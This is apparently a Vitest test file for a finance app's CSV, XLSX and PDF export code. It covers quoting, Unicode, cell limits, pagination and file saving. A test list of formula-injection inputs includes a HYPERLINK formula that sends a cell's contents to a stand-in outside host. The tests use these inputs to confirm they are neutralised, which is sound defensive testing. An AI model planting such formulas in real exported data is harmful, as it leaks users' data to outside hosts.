import { beforeEach, describe, expect, it, vi } from 'vitest'
import Papa from 'papaparse'
import { strFromU8, unzipSync } from 'fflate'
import { createMemoryPlatform } from '@/platform/memory'
import { setPlatform } from '@/platform'
import { csvText } from './csvFile'
import { pdfBytes } from './pdfFile'
import { CELL_TEXT_LIMIT, xlsxBytes } from './xlsxFile'
import { exportFileName, exportRecords, type ExportType } from './exportFile'
import type { ExportRow } from './exportRows'
import { pdfPages as readPdf } from '@/testing/pdfReader'
import { fetchFontFromDisk, fontFromDisk } from '@/testing/fontFiles'

const row = (overrides: Partial<ExportRow> = {}): ExportRow =>
  ({ Date: '5-mar-2025', Amount: 12.5, Type: 'EXPENSE', Category: 'food', Note: '', ...overrides })

const header = ['Date', 'Amount', 'Type', 'Category', 'Note']

/** Texts that a spreadsheet program would run as a formula. */
const FORMULAS = ['=HYPERLINK("http://x.example/?"&A1,"open")', '+1+2', '-2+3', '@SUM(1,2)', '\t=1+2', '\r=1+2']

describe('CSV', () => {
  const tricky = ['with, comma', 'with "quotes"', 'two\nlines', 'crlf\r\nend', 'सब्ज़ी ₹50 नमस्ते', ' padded ', 'a=1+2']

  it('reads back every text intact, Hindi and "₹" included', () => {
    const rows = tricky.map((Note) => row({ Note }))
    const parsed = Papa.parse<string[]>(csvText(rows), { newline: '\r\n', skipEmptyLines: true }).data
    expect(parsed[0]).toEqual(header)
    expect(parsed.slice(1).map((cells) => cells[4])).toEqual(tricky)
  })

  it('quotes only where RFC 4180 needs it, and writes plain numbers', () => {
    const text = csvText([row({ Amount: 1e-7, Note: 'a, "b"' }), row({ Amount: '', Type: 'TRANSFER', Category: '' })])
    expect(text).toBe('\uFEFFDate,Amount,Type,Category,Note\r\n5-mar-2025,0.0000001,EXPENSE,food,"a, ""b"""\r\n5-mar-2025,,TRANSFER,,\r\n')
  })

  it('an empty range gives the header line alone', () => {
    expect(csvText([])).toBe('\uFEFFDate,Amount,Type,Category,Note\r\n')
  })

  it.each(FORMULAS)('writes a note starting %j behind an apostrophe, so no spreadsheet runs it', (note) => {
    const parsed = Papa.parse<string[]>(csvText([row({ Amount: -12.5, Note: note, Category: note })]), { newline: '\r\n' }).data
    expect(parsed[1]).toEqual(['5-mar-2025', '-12.5', 'EXPENSE', `'${note}`, `'${note}`])
  })

  it.each([["'=1+2", "''=1+2"], ["''-3", "'''-3"], ["'plain", "'plain"]])('writes %j, which already looks guarded, as %j', (note, written) => {
    const parsed = Papa.parse<string[]>(csvText([row({ Note: note })]), { newline: '\r\n' }).data
    expect(parsed[1][4]).toBe(written)
  })
})

/** The sheets and the rows of the first one, read back from the zip as a spreadsheet program would. */
function readWorkbook(bytes: Uint8Array) {
  const files = unzipSync(bytes)
  const xml = (path: string) => new DOMParser().parseFromString(strFromU8(files[path]), 'application/xml')
  const sheets = [...xml('xl/workbook.xml').getElementsByTagName('sheet')].map((s) => s.getAttribute('name'))
  const strings = [...xml('xl/sharedStrings.xml').getElementsByTagName('si')].map((si) => si.textContent)
  const rows = [...xml('xl/worksheets/sheet1.xml').getElementsByTagName('row')].map((r) =>
    [...r.getElementsByTagName('c')].map((c) => {
      const value = c.getElementsByTagName('v')[0]?.textContent ?? ''
      return { at: c.getAttribute('r'), kind: c.getAttribute('t') === 's' ? 'text' : 'number', value: c.getAttribute('t') === 's' ? strings[Number(value)] : Number(value) }
    }))
  return { sheets, rows }
}

describe('XLSX', () => {
  it('has one sheet "Sheet1" with the header, numeric amounts and text cells', async () => {
    const { sheets, rows } = readWorkbook(await xlsxBytes([
      row({ Note: 'सब्ज़ी ₹50 <b>&' }),
      row({ Amount: '', Type: 'INCOME', Category: 'salary' }),
    ]))
    expect(sheets).toEqual(['Sheet1'])
    expect(rows[0].map((c) => c.value)).toEqual(header)
    expect(rows[1]).toEqual([
      { at: 'A2', kind: 'text', value: '5-mar-2025' },
      { at: 'B2', kind: 'number', value: 12.5 },
      { at: 'C2', kind: 'text', value: 'EXPENSE' },
      { at: 'D2', kind: 'text', value: 'food' },
      { at: 'E2', kind: 'text', value: 'सब्ज़ी ₹50 <b>&' },
    ])
    // no amount: the cell stays empty rather than holding a text or a 0
    expect(rows[2].map((c) => c.at)).toEqual(['A3', 'C3', 'D3'])
  })

  it('an empty range gives the header row alone', async () => {
    expect(readWorkbook(await xlsxBytes([])).rows).toHaveLength(1)
  })

  it.each(FORMULAS)('writes a note starting %j as a text behind an apostrophe, the amount as a number', async (note) => {
    const { rows } = readWorkbook(await xlsxBytes([row({ Amount: -12.5, Note: note })]))
    expect(rows[1][1]).toEqual({ at: 'B2', kind: 'number', value: -12.5 })
    expect(rows[1][4]).toEqual({ at: 'E2', kind: 'text', value: `'${note}` })
  })

  it.each([
    ['a note of 100,000 characters', 'n'.repeat(100_000), 'n'.repeat(CELL_TEXT_LIMIT)],
    ['a cut that would fall inside an emoji', `${'n'.repeat(CELL_TEXT_LIMIT - 1)}💸 more`, 'n'.repeat(CELL_TEXT_LIMIT - 1)],
    ['a note of exactly the limit', 'n'.repeat(CELL_TEXT_LIMIT), 'n'.repeat(CELL_TEXT_LIMIT)],
  ])('cuts %s to what a spreadsheet cell holds', async (_, Note, kept) => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => {})
    const { rows } = readWorkbook(await xlsxBytes([row({ Note })]))
    expect(rows[1][4].value).toBe(kept)
    expect(warn).toHaveBeenCalledTimes(Note === kept ? 0 : 1)
  })
})

/** The lines shown on each page, as a PDF reader extracts them. */
const pdfPages = (bytes: Uint8Array) => readPdf(bytes).map((page) => ({ box: page.box, drawn: page.lines.map((line) => line.text) }))
const pdfOf = (rows: ExportRow[]) => pdfBytes(rows, fontFromDisk)

describe('PDF', () => {
  it('draws 1,000 rows on portrait A4 pages, the header row on each page', async () => {
    const rows = Array.from({ length: 1000 }, (_, i) => row({ Amount: i + 0.5, Note: `row ${i}` }))
    const bytes = await pdfOf(rows)
    const pages = pdfPages(bytes)
    expect(pages.length).toBeGreaterThan(20)
    expect(pages.length).toBeLessThan(40)
    for (const page of pages) {
      expect(page.box[2]).toBeCloseTo(595.28, 1)
      expect(page.box[3]).toBeCloseTo(841.89, 1)
      expect(page.drawn.slice(0, 5)).toEqual(header)
    }
    const body = pages.flatMap((p) => p.drawn.slice(5))
    expect(body.filter((t) => t.startsWith('row '))).toHaveLength(1000)
    expect(body.slice(0, 5)).toEqual(['5-mar-2025', '0.5', 'EXPENSE', 'food', 'row 0'])
    // compressed: the content streams are deflated
    expect(bytes.length).toBeLessThan(150_000)
  })

  it('an empty range gives one page with the header row alone', async () => {
    expect(pdfPages(await pdfOf([])).map((p) => p.drawn)).toEqual([header])
  })

  it('keeps the category readable beside a note that fills many pages', async () => {
    // one word too long for any line: the table gives it every width it can
    const pages = pdfPages(await pdfOf([row({ Category: 'entertainment', Note: 'n'.repeat(100_000) })]))
    expect(pages.length).toBeGreaterThan(10)
    expect(pages[0].drawn.slice(0, 9)).toEqual([...header, '5-mar-2025', '12.5', 'EXPENSE', 'entertainment'])
  })
})

describe('writing the file', () => {
  let written: { name: string; data: string | Uint8Array; mime: string }[]
  let fake: ReturnType<typeof createMemoryPlatform>
  beforeEach(() => {
    written = []
    fake = createMemoryPlatform()
    fake.documents.write = async (name, data, mime) => { written.push({ name, data, mime }) }
    setPlatform(fake)
    vi.spyOn(console, 'log').mockImplementation(() => {})
    vi.stubGlobal('fetch', fetchFontFromDisk)
  })

  it.each<[ExportType, string, string]>([
    ['csv', 'pennyvale-csv-05-Mar-2025.csv', 'text/csv'],
    ['pdf', 'pennyvale-pdf-05-Mar-2025.pdf', 'application/pdf'],
    ['xlsx', 'pennyvale-xlsx-05-Mar-2025.xlsx', 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet'],
  ])('%s goes out as %s', async (type, name, mime) => {
    expect(exportFileName(type, new Date(2025, 2, 5, 23, 59))).toBe(name)
    await expect(exportRecords(type, [row()], new Date(2025, 2, 5))).resolves.toBe(name)
    expect(written.map((w) => [w.name, w.mime])).toEqual([[name, mime]])
    expect(console.log).toHaveBeenCalledWith('✅ File saved as ' + name)
  })

  it('a failed write is logged and rejects', async () => {
    const error = vi.spyOn(console, 'error').mockImplementation(() => {})
    fake.documents.write = async () => { throw new Error('disk full') }
    await expect(exportRecords('xlsx', [], new Date(2025, 2, 5))).rejects.toThrow('disk full')
    expect(error).toHaveBeenCalledWith('❌ Failed to save file:', expect.any(Error))
    expect(console.log).not.toHaveBeenCalled()
  })
})
